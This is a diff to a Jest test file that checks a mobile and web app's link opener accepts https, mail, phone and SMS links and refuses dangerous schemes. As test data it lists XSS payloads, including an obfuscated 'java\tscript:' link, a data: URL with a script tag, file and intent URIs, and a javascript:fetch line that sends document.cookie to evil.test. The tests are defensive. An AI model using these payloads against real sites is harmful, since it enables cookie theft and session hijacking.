@@ -1,4 +1,4 @@
-import { Linking } from 'react-native';
+import { Linking, Platform } from 'react-native';
 
 import { setConfigSourceForTests } from '@/platform/config/readConfig';
 
@@ -18,7 +18,7 @@ afterEach(() => {
 describe('link openers', () => {
   it('opens the contact page over HTTPS with the query as the site expects it', async () => {
     const open = jest.spyOn(Linking, 'openURL').mockResolvedValue();
-    await expect(linkToContact()).resolves.toBeUndefined();
+    await expect(linkToContact()).resolves.toBe(true);
     expect(open).toHaveBeenCalledWith(
       'https://www.maker.test/contact-us?&switch=contact-customer-support&utm_source=hvapp&utm_medium=referral',
     );
@@ -45,5 +45,69 @@ describe('link openers', () => {
     await expect(openURL('tel:123')).rejects.toThrow('no handler');
     jest.spyOn(Linking, 'canOpenURL').mockResolvedValueOnce(false);
     await expect(canOpenURL('weird:thing')).resolves.toBe(false);
+  });
+
+  // The link as given, the platforms that may open it, and what the system is handed.
+  it.each([
+    ['https://www.maker.test/page?q=1', ['ios', 'android', 'web'], 'https://www.maker.test/page?q=1'],
+    ['http://www.maker.test/', ['ios', 'android', 'web'], 'http://www.maker.test/'],
+    ['  mailto:someone@maker.test ', ['ios', 'android', 'web'], 'mailto:someone@maker.test'],
+    ['tel:+15551234', ['ios', 'android', 'web'], 'tel:+15551234'],
+    ['SMS:+15551234', ['ios', 'android', 'web'], 'sms:+15551234'],
+    ['telprompt:+15551234', ['ios'], 'telprompt:+15551234'],
+    ['javascript:alert(1)', [], ''],
+    // Tabs and line breaks in a scheme are dropped by the system's parser: still javascript:.
+    ['java\tscript:alert(1)', [], ''],
+    ['data:text/html,<script>alert(1)</script>', [], ''],
+    ['file:///data/data/app/secrets', [], ''],
+    ['intent://scan/#Intent;scheme=zxing;end', [], ''],
+    ['content://contacts/people/1', [], ''],
+    ['hvmobile://open', [], ''],
+    ['not a url', [], ''],
+  ])('%j opens on %j', async (url, allowedOn, handedOver) => {
+    const open = jest.spyOn(Linking, 'openURL').mockResolvedValue();
+    // The native test runtime has no window.open; the web build's browser has.
+    const tab = jest.fn();
+    jest.replaceProperty(globalThis, 'window', { ...window, open: tab } as unknown as typeof window);
+    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+    for (const os of ['ios', 'android', 'web'] as const) {
+      jest.replaceProperty(Platform, 'OS', os);
+      open.mockClear();
+      tab.mockClear();
+      warn.mockClear();
+      const allowed = allowedOn.includes(os);
+      await expect(openURL(url)).resolves.toBe(allowed);
+      if (!allowed) {
+        expect(open).not.toHaveBeenCalled();
+        expect(tab).not.toHaveBeenCalled();
+        expect(warn).toHaveBeenCalledTimes(1);
+        // Only the scheme is named: the rest of the link may carry anything.
+        expect(String(warn.mock.calls[0]?.[0])).not.toContain('alert');
+        expect(String(warn.mock.calls[0]?.[0])).not.toContain('secrets');
+      } else if (os === 'web') {
+        expect(tab).toHaveBeenCalledWith(handedOver, '_blank', 'noopener');
+        expect(open).not.toHaveBeenCalled();
+      } else {
+        expect(open).toHaveBeenCalledWith(handedOver);
+        expect(tab).not.toHaveBeenCalled();
+      }
+    }
+  });
+
+  it.each([[undefined], [null], [42], [{ href: 'https://www.maker.test/' }]])(
+    'drops %j, which is not text, with a warning',
+    async (value) => {
+      const open = jest.spyOn(Linking, 'openURL').mockResolvedValue();
+      const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+      await expect(openURL(value)).resolves.toBe(false);
+      expect(open).not.toHaveBeenCalled();
+      expect(warn).toHaveBeenCalledWith('Dropped a link that is not text');
+    },
+  );
+
+  it('names the refused scheme in its warning', async () => {
+    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+    await openURL('javascript:fetch("https://evil.test/?c="+document.cookie)');
+    expect(warn).toHaveBeenCalledWith('Dropped a link with the scheme "javascript:"');
   });
 });
